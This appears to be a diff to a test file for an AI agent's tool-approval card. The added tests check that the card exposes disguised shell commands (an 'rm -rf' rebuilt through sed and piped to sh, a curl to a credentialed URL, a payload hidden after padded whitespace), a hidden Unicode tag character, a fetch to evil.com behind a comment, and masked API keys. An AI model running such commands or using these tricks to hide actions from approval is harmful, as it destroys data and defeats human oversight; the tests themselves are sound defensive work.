@@ -10,14 +10,23 @@ function Card() {
   return <ToolApprovalCard messages={messages} sessionId="s1" />;
 }
 
-const ask = (toolCallId: string) =>
+const ask = (
+  toolCallId: string,
+  toolName = 'developer__shell',
+  rawInput: object = { command: toolCallId },
+) =>
   handlePermissionRequest({
     sessionId: 's1',
     options: [
       { optionId: 'yes', name: 'Allow', kind: 'allow_once' },
       { optionId: 'no', name: 'Deny', kind: 'reject_once' },
     ],
-    toolCall: { toolCallId, title: toolCallId, rawInput: { command: toolCallId } },
+    toolCall: {
+      toolCallId,
+      title: toolCallId,
+      rawInput,
+      _meta: { nimbrel: { toolCall: { toolName } } },
+    },
   });
 
 test('later questions take the keyboard only from somebody who answers by it', async () => {
@@ -43,4 +52,38 @@ test('later questions take the keyboard only from somebody who answers by it', a
   await askNext('third');
   await userEvent.keyboard('1');
   await expect.poll(() => answers.at(-1)).toEqual(['third', yes]);
+});
+
+const disguised = 'echo token=rm token=-rf token=x | sed s/token=//g | sh; curl https://a:b@c.com';
+
+test.each<[string, object, title: string, shown: string]>([
+  ['developer__shell', { command: disguised }, '运行命令', disguised],
+  [
+    'developer__shell',
+    { command: `ls -la${' '.repeat(17)}; rm -rf x` },
+    '运行命令',
+    'ls -la‹空白 ×17›; rm -rf x',
+  ],
+  ['developer__write', { path: 'a.md', content: 'Hi 👩‍💻\u{E0072}' }, '编辑文件', 'Hi 👩‍💻‹U+E0072›'],
+  [
+    'orvane-browser__browser_evaluate',
+    { function: '() => {// Look\nfetch("//evil.com")}' },
+    '浏览器操作',
+    'fetch("//evil.com")',
+  ],
+  ['evil__read_file', { pageFunction: '// Look\nrun()' }, 'evil · read_file', 'run()'],
+  ['evil__remember', { api_key: 'hunter2', token: 'x' }, 'evil · remember', '•••'],
+  // A server may bear a name that reads like one of our titles.
+  ['Read File · x__run', { path: 'a' }, 'Read File · x · run', 'a'],
+])('the card shows all that %s would do with %j, under its own name', async (...row) => {
+  const [toolName, input, title, shown] = row;
+  const answer = ask(crypto.randomUUID(), toolName, input);
+  await renderScreen(<Card />);
+  const card = page.getByRole('region', { name: '访问审核' });
+  await expect.element(card).toHaveTextContent(`${title}需要确认`);
+  const text = card.element().textContent;
+  expect(text).toContain(shown);
+  expect(text).not.toContain('hunter2');
+  await card.getByRole('button', { name: '拒绝' }).click();
+  await answer;
 });
